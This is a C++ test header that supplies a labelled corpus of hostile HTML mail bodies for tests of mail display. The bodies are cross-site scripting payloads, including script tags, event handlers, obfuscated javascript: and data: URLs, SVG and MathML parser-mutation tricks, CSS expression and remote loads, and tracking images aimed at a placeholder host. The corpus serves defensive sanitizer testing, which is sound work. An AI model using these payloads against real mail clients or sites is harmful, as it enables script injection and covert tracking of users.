// Hostile mail bodies: script, event handlers, dangerous URLs with entity, white-space and
// case tricks, foreign content, parser-mutation classics, CSS loads and link target games.
// "TRACKER" stands for the host of a server that counts every request it gets (the browser
// test replaces it with its loopback tracker's host and port). A payload that runs calls
// alert() or logs "XSS-RAN".
#pragma once

#include <string>
#include <vector>

namespace qv::htmltest {

// Supplies a fixed list of labelled HTML bodies as input for tests of mail display. It is data
// only: nothing here parses, cleans or judges a body, and an entry does not say what should come
// out of it. The entries run in groups, from script and URLs through foreign content, parser
// mutations and CSS to link targets and remote images. Many bodies are broken markup, and the
// break is the point of the entry: a missing quote or closing tag must stay missing. hostileCorpus
// is the one way in and gives its callers the same list.
struct HostileCase {
    // The label is a bare pointer, which is fine for the string literals used below because they
    // live as long as the program; a name built at run time would have to be kept alive by someone
    // else. The body is a std::string because it must carry its own length: the "javascript nul"
    // entry has a zero byte in the middle, and anything that treats it as a C string sees only the
    // part up to "java".
    const char* name;
    std::string html;
};

// The list is const, so a test that puts a real host and port in place of TRACKER has to do it on
// its own copy of a body. Entries that load a particular file from TRACKER each use a path of
// their own, so a request that arrives points back to its entry: "/9.png" belongs to "img
// newlines" and "/quoted.png" to "style url after quoted comment". A new entry needs an unused
// path to keep that true.
inline const std::vector<HostileCase>& hostileCorpus() {
    using namespace std::string_literals;
    // Mind which layer undoes an escape. C++ turns "\t" into a real tab, while "&#x09;" stays as
    // text until the HTML parser decodes it. "&#0000058" is character 58, a colon, even without a
    // semicolon, because the next letter ends the number. "u\\72l(" reaches CSS as u\72l(, where
    // hex 72 is "r", giving "url(". The `s` suffix on the nul entry keeps the text after the zero
    // byte; without it the string would end at "java". In "comment bang", "<!-->" already closes
    // the comment, so the img after it is a live element, unlike in "comment".
    static const std::vector<HostileCase> corpus = {
        // Script and event handlers.
        {"script", "<p>a</p><script>alert(1)</script><p>b</p>"},
        {"script src", "<SCRIPT SRC=http://TRACKER/x.js></SCRIPT>"},
        {"img onerror", "<img src=x onerror=alert(1)>"},
        {"body onload", "<body onload=alert(1)><p>hi</p></body>"},
        {"div onmouseover", "<div onmouseover=\"alert(1)\" style=\"width:100%\">hover</div>"},
        {"a onclick", "<a href=\"http://example.com/\" onclick=\"alert(1)\">x</a>"},
        {"font handler", "<font color=red face=x onmouseover=alert(1)>f</font>"},
        {"details ontoggle", "<details open ontoggle=alert(1)><summary>s</summary></details>"},
        {"audio onerror", "<audio src=x onerror=alert(1)></audio>"},
        {"marquee onstart", "<marquee onstart=alert(1)>m</marquee>"},
        {"handler upper case", "<IMG SRC=x ONERROR=alert(1)>"},
        {"handler slash", "<img/src=x/onerror=alert(1)>"},
        {"unterminated img", "<img src=x onerror=alert(1)//"},
        {"split script", "<scr<script>ipt>alert(1)</script>"},
        {"double lt script", "<<script>script>alert(1)<</script>/script>"},
        // Dangerous URLs.
        {"javascript href", "<a href=\"javascript:alert(1)\">j</a>"},
        {"javascript mixed case", "<a href=\"JaVaScRiPt:alert(1)\">j</a>"},
        {"javascript leading space", "<a href=\"  javascript:alert(1)\">j</a>"},
        {"javascript tab entity", "<a href=\"java&#x09;script:alert(1)\">j</a>"},
        {"javascript newline entity", "<a href=\"java&#10;script:alert(1)\">j</a>"},
        {"javascript raw tab", "<a href=\"java\tscript:alert(1)\">j</a>"},
        {"javascript decimal entities",
         "<a href=\"&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)\">j</a>"},
        {"javascript named colon", "<a href=\"&#x6A;avascript&colon;alert(1)\">j</a>"},
        {"javascript entity no semicolon", "<a href=\"javascript&#0000058alert(1)\">j</a>"},
        {"javascript leading control", "<a href=\"&#1;javascript:alert(1)\">j</a>"},
        {"javascript nul", "<a href=\"java\0script:alert(1)\">j</a>"s},
        {"javascript unquoted", "<a href=javascript:alert(1)>j</a>"},
        {"data href", "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">d</a>"},
        {"data upper case", "<a href=\"DATA:text/html,<script>alert(1)</script>\">d</a>"},
        {"vbscript href", "<a href=\"vbscript:msgbox(1)\">v</a>"},
        {"vbscript entity", "<a href=\"&#x76;bscript:msgbox(1)\">v</a>"},
        {"javascript img", "<img src=\"javascript:alert(1)\">"},
        {"data img", "<img src=\"data:image/svg+xml,<svg onload=alert(1)>\">"},
        {"form action", "<form action=\"javascript:alert(1)\"><input type=submit value=go></form>"},
        {"button formaction", "<button formaction=javascript:alert(1)>b</button>"},
        {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">"},
        {"base href", "<base href=\"http://TRACKER/\"><a href=\"rel\">r</a>"},
        {"iframe javascript", "<iframe src=\"javascript:alert(1)\"></iframe>"},
        {"iframe srcdoc", "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>"},
        {"object data", "<object data=\"javascript:alert(1)\"></object>"},
        {"embed src", "<embed src=\"javascript:alert(1)\">"},
        {"isindex", "<isindex action=javascript:alert(1) type=image>"},
        // Foreign content.
        {"svg onload", "<svg onload=alert(1)>"},
        {"svg script", "<svg><script>alert(1)</script></svg>"},
        {"svg a xlink", "<svg><a xlink:href=\"javascript:alert(1)\"><text x=20 y=20>x</text></a></svg>"},
        {"svg animate", "<svg><animate onbegin=alert(1) attributeName=x dur=1s>"},
        {"svg foreignobject", "<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>"},
        {"math href", "<math><mtext href=\"javascript:alert(1)\">m</mtext></math>"},
        {"math mglyph style", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>"},
        // Parser mutations.
        {"noscript title", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>"},
        {"svg style mutation", "<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\">"},
        {"math textarea mutation",
         "<math><mi><table><mglyph><svg><mtext><textarea><path id=\"</textarea><img onerror=alert(1) src=1>\">"},
        {"form math mutation", "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>"},
        {"template", "<template><img src=x onerror=alert(1)></template>"},
        {"comment", "<!--<img src=x onerror=alert(1)>-->"},
        {"comment bang", "<!--><img src=x onerror=alert(1)>-->"},
        {"cdata", "<![CDATA[<img src=x onerror=alert(1)>]]>"},
        {"xmp", "<xmp><img src=x onerror=alert(1)></xmp>"},
        {"title", "<title><img src=x onerror=alert(1)></title>"},
        {"textarea", "<textarea><img src=x onerror=alert(1)></textarea>"},
        {"style tag", "<style>body{background:url(http://TRACKER/style.png)}</style>"},
        {"style import", "<style>@import 'http://TRACKER/import.css';</style>"},
        {"link stylesheet", "<link rel=stylesheet href=\"http://TRACKER/link.css\">"},
        {"attribute breakout", "<div title='\"><script>alert(1)</script>'>t</div>"},
        {"href breakout", "<a href=\"http://example.com/?a='&quot;><script>alert(1)</script>\">h</a>"},
        {"unclosed href", "<a href=\"http://example.com/"},
        // CSS.
        {"style url", "<div style=\"background:url(http://TRACKER/bg.png)\">u</div>"},
        {"style url escaped", "<div style=\"background:u\\72l(http://TRACKER/esc.png)\">u</div>"},
        {"style url entity", "<div style=\"background:url&#40;http://TRACKER/ent.png)\">u</div>"},
        {"style url comment", "<div style=\"color:red;/*;*/background-image:URL('//TRACKER/cmt.png')\">u</div>"},
        {"style image-set", "<div style=\"background-image:image-set('http://TRACKER/set.png' 1x)\">u</div>"},
        {"style expression", "<div style=\"width:expression(alert(1))\">e</div>"},
        {"style behavior", "<img src=\"/ok.png\" style=\"behavior:url(x.htc)\">"},
        {"style fixed", "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%\">overlay</div>"},
        {"style absolute", "<div style=\"color:blue; position : ABSOLUTE\">abs</div>"},
        {"style escaped fixed", "<div style=\"pos\\69tion:fixed\">esc</div>"},
        {"style url after quoted comment",
         "<ul style='list-style:\"/*\" url(http://TRACKER/quoted.png)'><li>q</li></ul>"},
        {"style position var", "<div style=\"--p:fixed;position:var(--p);top:0;left:0;width:100%\">var</div>"},
        {"app utility classes", "<div class=\"fixed inset-0 z-50 bg-white\" style=\"--p:fixed\">cover</div>"},
        // Link targets.
        {"target self rel opener", "<a href=\"http://example.com/\" target=\"_self\" rel=\"opener\">o</a>"},
        {"target blank rel opener", "<a href=\"http://example.com/\" target=_blank rel=opener>o</a>"},
        {"target top upper", "<a href=\"http://example.com/\" TARGET=\"_top\">t</a>"},
        {"unquoted link", "<a href=http://example.com/>u</a>"},
        {"named anchor", "<a name=\"top\">anchor</a><a href=\"#top\">up</a>"},
        {"mailto", "<a href=\"mailto:someone@example.com\">m</a>"},
        {"self closing link", "<a href=\"http://example.com/\"/>s"},
        // Remote images.
        {"img remote", "<img src=\"http://TRACKER/1.png\">"},
        {"img upper SRC", "<img SRC=\"http://TRACKER/2.png\">"},
        {"img unquoted", "<img src=http://TRACKER/3.png>"},
        {"img scheme relative", "<img src='//TRACKER/4.png'>"},
        {"img backslash relative", "<img src=\"/\\TRACKER/5.png\">"},
        {"img srcset", "<img srcset=\"http://TRACKER/6.png 1x, /ok.png 2x\">"},
        {"img space upper scheme", "<img src=\" HTTPS://TRACKER/7.png\">"},
        {"img entity scheme", "<img src=\"&#104;ttp://TRACKER/8.png\">"},
        {"img newlines", "<IMG\nSRC\n=\n\"http://TRACKER/9.png\">"},
        {"picture source", "<picture><source srcset=\"http://TRACKER/10.png\"><img src=\"/ok.png\"></picture>"},
        {"video poster", "<video poster=\"http://TRACKER/11.png\"></video>"},
        {"table background", "<table background=\"http://TRACKER/12.png\"><tr><td>x</td></tr></table>"},
        {"input image", "<input type=image src=\"http://TRACKER/13.png\">"},
        {"img data-src", "<img data-src=\"http://TRACKER/14.png\">"},
        {"img cid", "<img src=\"cid:logo.png\">"},
    };
    // Returns a reference to the static list, which is built on the first call and lasts until the
    // program ends, so callers may keep references to its entries. The language makes that first
    // build happen once even when several threads call together. As the function is inline, all
    // source files that include this header share one list instead of each building its own.
    return corpus;
}

}  // namespace qv::htmltest
